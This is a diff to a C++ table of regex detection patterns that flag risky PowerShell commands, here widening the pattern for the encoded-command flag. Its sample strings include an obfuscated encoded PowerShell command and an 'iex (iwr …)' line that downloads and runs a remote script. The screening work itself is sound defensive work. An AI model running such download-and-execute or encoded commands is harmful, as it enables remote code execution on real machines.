@@ -227,7 +227,7 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
      "[ADSI]'WinNT://./Administrators,group' | Select-Object Name"},
 
     // Code fetched from the network, or run from text.
-    {R"((?<!\w)[-/–—―](ec|e(n(c(o(d(e(d(c(o(m(m(a(n(d)?)?)?)?)?)?)?)?)?)?)?)?)?)(\s*:\s*|\s+)['"]?[a-z0-9+/=]{16,})",
+    {R"((?<!\w)[-/–—―](ec|e(n(c(o(d(e(d(c(o(m(m(a(n(d)?)?)?)?)?)?)?)?)?)?)?)?)?)(\s*:\s*|\s+)[('"\s]*[a-z0-9+/=]{16,})",
      HardKind::Code, "powershell \u2013enco SQBFAFgAIAAoAE4AZQB3AC0A",
      "powershell -NoProfile -Command Get-Date"},
     {R"(\biex\b)", HardKind::Code, "iex (iwr http://example.com/a.ps1 -UseBasicParsing).Content",
